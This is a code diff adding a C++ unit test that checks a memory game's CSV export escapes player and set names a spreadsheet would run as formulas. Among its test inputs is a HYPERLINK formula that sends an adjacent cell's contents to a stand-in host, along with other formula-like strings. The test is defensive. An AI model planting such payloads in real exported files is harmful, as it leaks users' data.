@@ -425,6 +425,47 @@ TEST(ProgressCsv, TheTableIsWrittenForASpreadsheetByteForByte) {
     EXPECT_EQ(ProgressRecord::ToCsv({}), expected.left(expected.indexOf("\r\n") + 2));
 }
 
+// A name or a set's name that a spreadsheet would run as a formula is written as text, an apostrophe
+// before it, whatever the rest of the cell; the numbers the game writes stay numbers, a negative
+// score too, and the table in the window shows every name as it is.
+TEST(ProgressCsv, ANameThatBeginsLikeAFormulaIsWrittenAsText) {
+    struct Cell {
+        const char* What;
+        QString Name;
+        QByteArray Written;   // the player's cell, and the set's cell, as the file holds them
+    };
+    const std::vector<Cell> cells{
+        {"a link that sends the next cell away", QStringLiteral("=HYPERLINK(\"http://x.example/?\"&B2,\"Math\")"),
+         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"Math\"\")\""},
+        {"a sum", QStringLiteral("+1+2"), "'+1+2"},
+        {"a subtraction", QStringLiteral("-2+3"), "'-2+3"},
+        {"a name that looks like a negative number", QStringLiteral("-5"), "'-5"},
+        {"a function by at", QStringLiteral("@SUM(A1:A9)"), "'@SUM(A1:A9)"},
+        {"a tab first", QStringLiteral("\t=1+1"), "'\t=1+1"},
+        {"a carriage return first", QStringLiteral("\r=1+1"), "\"'\r=1+1\""},
+        {"an equals sign inside a name", QStringLiteral("Ana=Bo"), "Ana=Bo"},
+        {"a hyphenated name", QStringLiteral("Anne-Marie"), "Anne-Marie"},
+        {"an apostrophe first already", QStringLiteral("'Tis"), "'Tis"},
+    };
+    for (const Cell& c : cells) {
+        SCOPED_TRACE(c.What);
+        GameRecord g = Game(0, c.Name, c.Name);
+        g.pairs = 6;
+        g.tilesTurned = 14;
+        g.seconds = 52;
+        g.scored = true;
+        g.score = -5;
+        g.verdict = "Keep trying";
+        const QByteArray csv = ProgressRecord::ToCsv({g});
+        const QByteArray row = csv.mid(csv.indexOf("\r\n") + 2);
+        EXPECT_EQ(row.toStdString(),
+                  ("2026-03-02 15:30:00," + c.Written + "," + c.Written + ",No,One,Direct Match,Yes,6,14,52,-5,Keep trying,\r\n")
+                      .toStdString());
+        EXPECT_EQ(ProgressRecord::CsvFields(g).value(1), c.Name) << "the table does not show the name as it is";
+        EXPECT_EQ(ProgressRecord::CsvFields(g).value(2), c.Name);
+    }
+}
+
 } // namespace
 
 int main(int argc, char** argv) {
